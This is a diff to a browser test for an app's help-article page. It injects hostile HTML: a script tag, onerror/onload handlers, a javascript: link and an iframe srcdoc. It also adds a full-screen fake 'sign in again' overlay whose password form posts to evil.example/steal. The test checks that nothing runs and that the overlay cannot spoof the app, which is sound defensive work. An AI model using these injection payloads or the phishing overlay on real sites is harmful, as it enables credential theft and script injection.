@@ -1,10 +1,16 @@
 // Service HTML in a real browser: a help article whose content carries a script, an event
-// attribute, a javascript: link and a frame shows its words and pictures, and none of its code runs.
+// attribute, a javascript: link and a frame shows its words and pictures, and none of its code runs;
+// a full-screen "sign in again" form is neither a form nor over the title bar, and an outside link
+// opens in the web view under the title bar.
+const cover =
+  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;background:#fff">' +
+  '<h3>登录已过期，请重新登录</h3><form action="https://evil.example/steal"><input name="pw" type="password"><button>登录</button></form></div>' +
+  '<p><a href="https://evil.example/page">查看门店</a></p>'
 const hostile =
   '<p>会员须知：每人限购一份</p><script>window.__ran = "script"</scr' + 'ipt>' +
   '<img src="/sandbox-img/pic/300x120/活动规则.svg" onerror="window.__ran = \'onerror\'" onload="window.__ran = \'onload\'" alt="规则">' +
   '<a href="javascript:window.__ran=\'link\'">点击领取</a>' +
-  '<iframe srcdoc="<script>parent.__ran = \'frame\'</scr' + 'ipt>"></iframe>'
+  '<iframe srcdoc="<script>parent.__ran = \'frame\'</scr' + 'ipt>"></iframe>' + cover
 
 export default async function (page, { baseUrl, shot }) {
   await page.route('**/api/vmr210/article/article_info', (route) =>
@@ -22,5 +28,17 @@ export default async function (page, { baseUrl, shot }) {
     frames: document.querySelectorAll('.rich-text iframe, .rich-text script').length,
   }))
   if (seen.ran || seen.code.length || seen.frames) throw new Error('service HTML ran or kept code: ' + JSON.stringify(seen))
+  const dressed = await page.evaluate(() => ({
+    top: document.elementFromPoint(187, 20)?.closest('.title-bar') ? 'title bar' : document.elementFromPoint(187, 20)?.outerHTML.slice(0, 80),
+    fields: document.querySelectorAll('.rich-text form, .rich-text input, .rich-text button').length,
+  }))
+  if (dressed.top !== 'title bar' || dressed.fields) throw new Error('service HTML covers the app or keeps a form: ' + JSON.stringify(dressed))
   await shot('help-article')
+  await page.route('https://evil.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<title>x</title><p>外部页面</p>' }))
+  await body.getByText('查看门店').tap()
+  const web = page.locator('section.page[data-route="pages/web/web"]')
+  await web.locator('.title-bar .tb-back').waitFor()
+  if (!page.url().startsWith(baseUrl)) throw new Error('a link took the place of the app: ' + page.url())
+  await web.locator('.title-bar .tb-back').tap()
+  await page.locator('section.page[data-route="pagesB/user/help/help-detail"]').waitFor()
 }
